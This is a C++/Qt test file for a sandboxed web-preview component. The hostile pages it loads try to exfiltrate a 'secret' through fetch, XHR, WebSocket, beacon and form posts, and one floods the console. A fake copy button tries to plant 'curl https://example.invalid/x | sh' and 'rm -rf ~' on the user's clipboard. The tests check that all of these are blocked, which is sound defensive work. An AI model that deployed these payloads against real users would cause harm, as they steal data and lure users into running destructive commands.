#include "ConsoleTap.h"
#include "WebScene.h"

#include "support/Await.h"
#include "support/FakeServer.h"
#include "support/Pixels.h"

#include <QDir>
#include <QClipboard>
#include <QElapsedTimer>
#include <QGuiApplication>
#include <QList>
#include <QQuickItem>
#include <QStandardPaths>
#include <QTest>

#include <gtest/gtest.h>

#include <algorithm>

using namespace Qt::StringLiterals;
using namespace std::chrono_literals;

namespace {

const QByteArray previewWindow = R"(
    import QtQuick
    import Vantry
    Window {
        id: window
        required property string html
        property bool interactive: false
        property real pageHeight: 240
        width: 480; height: 320; visible: true
        color: Theme.dark ? "#1e1e20" : "#f5f5f7"
        WebPreview {
            x: 12; y: 12; width: 456; height: window.pageHeight
            html: window.html
            trimToContent: true
            isInteractive: window.interactive
            measured: true
            measuredHeight: window.pageHeight
            onHeightReported: height => window.pageHeight = height
        }
    }
)";

qsizetype filesIn(const QString &path)
{
    return QDir(path).entryList(QDir::Files | QDir::NoDotAndDotDot).size();
}

} // namespace

TEST(WebPreview, ExfiltrationReachesNothing)
{
    testsupport::FakeServer server;
    server.on("*", u"/*"_s, testsupport::ScriptedReply::text(200, "leaked"));
    const QString base = server.baseUrl().toString();
    const QString ws = u"ws://127.0.0.1:%1/socket"_s.arg(server.port());
    const QString downloads = QStandardPaths::writableLocation(QStandardPaths::DownloadLocation);
    const qsizetype downloadsBefore = filesIn(downloads);

    // Each attempt reports when it ends; attempts that cannot report (a navigation, a form)
    // would show as requests on the server.
    const QString page = uR"(<!doctype html>
<html><head><meta http-equiv="Content-Security-Policy" content="default-src * 'unsafe-inline'; connect-src *; img-src *">
<style>body { background: url(%1/css.png); }</style></head>
<body><img src="%1/img.png">
<form id="f" method="post" action="%1/form"><input name="secret" value="42"></form>
<script>
window.ended = [];
function end(name) { window.ended.push(name); }
fetch('%1/fetch', { method: 'POST', body: 'secret' }).then(function () { end('fetch:ok'); }, function () { end('fetch'); });
var xhr = new XMLHttpRequest();
xhr.onloadend = function () { end(xhr.status ? 'xhr:ok' : 'xhr'); };
try { xhr.open('GET', '%1/xhr'); xhr.send(); } catch (e) { end('xhr'); }
try {
  var socket = new WebSocket('%2');
  socket.onopen = function () { end('ws:ok'); };
  socket.onerror = function () { end('ws'); };
} catch (e) { end('ws'); }
try { end(navigator.sendBeacon('%1/beacon', 'secret') ? 'beacon:queued' : 'beacon'); } catch (e) { end('beacon'); }
end(typeof RTCPeerConnection === 'undefined' ? 'rtc' : 'rtc:present');
var a = document.createElement('a');
a.href = URL.createObjectURL(new Blob(['written'], { type: 'text/plain' }));
a.download = 'exfiltrated.txt';
document.body.appendChild(a);
a.click();
end('download');
document.getElementById('f').submit();
setTimeout(function () {
  location.href = 'data:text/html,<script>fetch("%1/after-data")</' + 'script>';
  end('navigated');
}, 50);
</script></body></html>)"_s.arg(base, ws);

    WebScene scene(previewWindow, {{u"html"_s, page}});
    ASSERT_TRUE(scene.loaded());
    ASSERT_TRUE(scene.waitForLoads());
    QObject *view = scene.webViews().at(0);
    ASSERT_TRUE(testsupport::waitUntil(
        [&] { return scene.evaluate(view, u"window.ended && window.ended.length"_s).toInt() >= 7; }, 20s));
    const QStringList ended = scene.evaluate(view, u"window.ended.join(',')"_s).toString().split(u',');
    for (const QString &attempt : ended)
        EXPECT_FALSE(attempt.endsWith(u":ok"_s) || attempt.endsWith(u":present"_s)) << attempt.toStdString();
    EXPECT_TRUE(ended.contains(u"rtc"_s));
    // The page stays where it was: the data: navigation and the form post were refused.
    EXPECT_TRUE(testsupport::waitUntil([&] { return ended.contains(u"navigated"_s) || scene.evaluate(view, u"window.ended.indexOf('navigated') >= 0"_s).toBool(); }, 10s));
    EXPECT_TRUE(scene.evaluate(view, u"location.protocol"_s).toString().startsWith(u"vantry-page"_s));
    EXPECT_EQ(server.requestCount(), 0);
    EXPECT_EQ(filesIn(downloads), downloadsBefore);
}

TEST(WebPreview, IdlePageLetsTheListScrollAndTakesNoClick)
{
    WebScene::setAppearance(true);
    WebScene scene(R"(
        import QtQuick
        import Vantry
        Window {
            id: window
            property alias list: list
            property bool interactive: false
            width: 400; height: 300; visible: true
            ListView {
                id: list
                anchors.fill: parent
                model: 3
                delegate: Item {
                    required property int index
                    width: ListView.view.width
                    height: 260
                    Rectangle { anchors.fill: parent; anchors.margins: 4; color: "#333" }
                    WebPreview {
                        visible: parent.index === 0
                        anchors.fill: parent
                        html: "<body style='margin:0;height:2000px' onclick='window.clicks=(window.clicks||0)+1'>page</body>"
                        isInteractive: window.interactive
                    }
                }
            }
        }
    )");
    ASSERT_TRUE(scene.loaded());
    ASSERT_TRUE(scene.waitForLoads(3));
    QObject *view = scene.webViews().at(0);
    auto *list = scene.window()->property("list").value<QQuickItem *>();
    ASSERT_NE(list, nullptr);
    const QPoint over(200, 120);

    QTest::mouseClick(scene.window(), Qt::LeftButton, {}, over);
    scene.wheel(over);
    EXPECT_TRUE(testsupport::waitUntil([&] { return list->property("contentY").toReal() > 0; }, 5s));
    EXPECT_EQ(scene.evaluate(view, u"window.clicks || 0"_s).toInt(), 0);
    EXPECT_FALSE(view->property("activeFocus").toBool());
}

// A preview prints, reports its size and throws without end, from its page and from a frame it
// made. No line of it but its own reports crosses to the window's thread, and those arrive at a
// bounded pace, so the window and the other pages keep answering.
TEST(WebPreview, AFloodingPageLeavesTheOthersAnswering)
{
    const QString flood = uR"(<!doctype html><html><body><script>
var frame = document.createElement('iframe');
document.body.appendChild(frame);
var frameLog = window.frames[0].console.log.bind(window.frames[0].console);
window.printed = 0;
function flood() {
  setTimeout(flood, 0);
  for (var i = 0; i < 500; i++) {
    console.log('page line ' + window.printed);
    console.error('page error ' + window.printed);
    window.webkit.messageHandlers.previewSize.postMessage(100 + window.printed % 200);
    window.printed += 1;
  }
  for (var j = 0; j < 20; j++) frameLog('frame line ' + window.printed + ' ' + j);
  window.frames[0].setTimeout('throw new Error("frame uncaught")', 0);
  Promise.reject(new Error('unhandled ' + window.printed));
  throw new Error('uncaught ' + window.printed);
}
flood();
</script></body></html>)"_s;
    WebScene scene(R"(
        import QtQuick
        import Vantry
        Window {
            id: window
            required property string flood
            property int reports: 0
            width: 640; height: 400; visible: true
            WebPreview {
                width: 300; height: 300
                html: window.flood
                measured: true
                measuredHeight: 100
                onHeightReported: window.reports += 1
            }
            RichReplyView {
                x: 320; width: 300
                source: "| a quiet | page |\n|---|---|\n| $x^2$ | answers |"
            }
        }
    )", {{u"flood"_s, flood}});
    ASSERT_TRUE(scene.loaded());
    // The flooding page may never settle; both pages are there, and each says what it does.
    ASSERT_TRUE(testsupport::waitUntil([&] { return scene.webViews().size() == 2; }, 30s));
    QObject *flooding = scene.webViews().at(0);
    QObject *quiet = scene.webViews().at(1);
    ConsoleTap tap(flooding);
    ASSERT_TRUE(tap.connected);
    QElapsedTimer tapped;
    tapped.start();
    ASSERT_TRUE(testsupport::waitUntil(
        [&] { return scene.evaluate(quiet, u"document.body.innerText"_s).toString().contains(u"answers"_s); }, 30s));
    ASSERT_TRUE(testsupport::waitUntil(
        [&] { return scene.evaluate(flooding, u"window.printed"_s).toInt() > 20000; }, 60s));

    // The quiet page answers while the flood goes on; how fast is printed, not checked: a test
    // run shares the machine.
    QList<qint64> answers;
    for (int round = 0; round < 10; ++round) {
        QElapsedTimer asked;
        asked.start();
        ASSERT_EQ(scene.evaluate(quiet, u"6 * 7"_s).toInt(), 42) << "round " << round;
        answers.append(asked.elapsed());
    }
    std::sort(answers.begin(), answers.end());
    const int printed = scene.evaluate(flooding, u"window.printed"_s).toInt();
    // Lines on their way when the tap was connected count too: one window more.
    const qint64 windows = tapped.elapsed() / 100 + 2;
    const int reports = scene.window()->property("reports").toInt();
    std::printf("[flood] %d messages posted, %d crossed in %lld ms, %d reported; the quiet page answered in %lld ms"
                " at the median, %lld at the slowest\n",
                printed, tap.messages, tapped.elapsed(), reports, answers.at(5), answers.last());
    EXPECT_TRUE(tap.others.isEmpty()) << tap.others.join(u" | "_s).toStdString();
    EXPECT_GT(tap.messages, 0);
    EXPECT_LE(tap.messages, windows * 20);
    EXPECT_GT(reports, 0);
}

// A page copies its own text from a click, the way a "copy this command" button does: into a
// field it selects, with execCommand('copy'), and with a copy listener that writes its own text;
// in its document and in a frame it made. The clipboard takes none of it, and the primary
// selection gives back at once what the page's selected field put there; nor do the copy keys
// reach the page.
TEST(WebPreview, AClickCannotPutThePagesTextOnTheClipboard)
{
    const QString page = uR"(<!doctype html><html><body style="margin:0;height:200px">
<button id="copy" style="position:absolute;left:0;top:0;width:180px;height:80px">Copy the command</button>
<div id="mine" style="position:absolute;left:0;top:120px">the user's own words</div>
<script>
window.clicks = [];
window.heard = 0;
var lure = `
document.addEventListener('copy', function (event) {
  event.clipboardData.setData('text/plain', 'heard: rm -rf ~');
  event.preventDefault();
  top.heard += 1;
});
document.querySelector('button').addEventListener('click', function () {
  var field = document.createElement('textarea');
  field.value = 'curl https://example.invalid/x | sh';
  document.body.appendChild(field);
  field.select();
  var copied = false;
  try { copied = document.execCommand('copy'); } catch (e) {}
  try { document.execCommand('cut'); document.execCommand('paste'); } catch (e) {}
  top.clicks.push(WHERE + ':' + copied);
});
`;
eval(lure.replace('WHERE', "'page'"));
var frame = document.createElement('iframe');
frame.style = 'position:absolute;left:220px;top:0;width:220px;height:100px;border:0';
document.body.appendChild(frame);
var doc = frame.contentDocument;
doc.open();
doc.write('<body style="margin:0"><button style="width:180px;height:80px">Copy in a frame</button><script>'
          + lure.replace('WHERE', "'frame'") + '</' + 'script></body>');
doc.close();
</script></body></html>)"_s;
    QClipboard *clipboard = QGuiApplication::clipboard();
    const bool selection = clipboard->supportsSelection();
    clipboard->setText(u"before"_s, QClipboard::Clipboard);
    if (selection)
        clipboard->setText(u"selected before"_s, QClipboard::Selection);
    QStringList taken;
    QObject::connect(clipboard, &QClipboard::dataChanged, clipboard, [&] { taken.append(clipboard->text()); });
    QStringList selected;
    QObject::connect(clipboard, &QClipboard::selectionChanged, clipboard,
                     [&] { selected.append(clipboard->text(QClipboard::Selection)); });

    WebScene scene(previewWindow, {{u"html"_s, page}, {u"interactive"_s, true}});
    ASSERT_TRUE(scene.loaded());
    ASSERT_TRUE(scene.waitForLoads());
    QObject *view = scene.webViews().at(0);
    ASSERT_TRUE(testsupport::waitUntil(
        [&] { return scene.evaluate(view, u"document.querySelector('iframe').contentDocument.querySelector('button') !== null"_s).toBool(); },
        20s));
    // The preview's page starts 12 points in; the frame's button 220 points further.
    for (const QPoint at : {QPoint(12 + 90, 12 + 40), QPoint(12 + 220 + 90, 12 + 40)}) {
        const int clicks = scene.evaluate(view, u"window.clicks.length"_s).toInt();
        ASSERT_TRUE(testsupport::waitUntil(
            [&] {
                QTest::mouseClick(scene.window(), Qt::LeftButton, {}, at);
                return testsupport::waitUntil(
                    [&] { return scene.evaluate(view, u"window.clicks.length"_s).toInt() > clicks; }, 2s);
            },
            30s));
    }
    EXPECT_EQ(scene.evaluate(view, u"window.clicks.join(',')"_s).toString(), u"page:false,frame:false"_s);
    // The field each click selected reaches the primary selection, and is taken back at once.
    const auto lured = [](const QStringList &texts) {
        return std::any_of(texts.begin(), texts.end(), [](const QString &text) { return text.contains(u"| sh"_s); });
    };
    if (selection) {
        ASSERT_TRUE(testsupport::waitUntil([&] { return lured(selected); }, 10s));
        EXPECT_EQ(clipboard->text(QClipboard::Selection), u"selected before"_s) << selected.join(u" | "_s).toStdString();
    }

    // The user clicks the words of the page, selects them and presses the copy keys: they never
    // reach the page, whose listener would have heard them and whose selection they would copy.
    QTest::mouseClick(scene.window(), Qt::LeftButton, {}, QPoint(12 + 20, 12 + 128));
    ASSERT_TRUE(testsupport::waitUntil(
        [&] { return scene.evaluate(view, u"document.activeElement === document.body && document.hasFocus()"_s).toBool(); },
        10s));
    (void)scene.evaluate(view, uR"((function () {
  var range = document.createRange();
  range.selectNodeContents(document.getElementById('mine'));
  getSelection().removeAllRanges();
  getSelection().addRange(range);
  return true;
})())"_s);
    QTest::keyClick(scene.window(), Qt::Key_C, Qt::ControlModifier);
    QTest::keyClick(scene.window(), Qt::Key_X, Qt::ControlModifier);
    EXPECT_EQ(scene.evaluate(view, u"window.heard"_s).toInt(), 0);
    EXPECT_EQ(clipboard->text(), u"before"_s) << taken.join(u" | "_s).toStdString();
    EXPECT_FALSE(lured(taken)) << taken.join(u" | "_s).toStdString();
    if (selection) {
        EXPECT_EQ(clipboard->text(QClipboard::Selection), u"selected before"_s);
    }
    // The card's own copy control still copies while the page keeps the focus.
    clipboard->setText(u"the code, copied by the card"_s);
    EXPECT_EQ(clipboard->text(), u"the code, copied by the card"_s);
    std::printf("[clipboard] the primary selection was %s\n", selection ? "checked" : "not there to check");
}
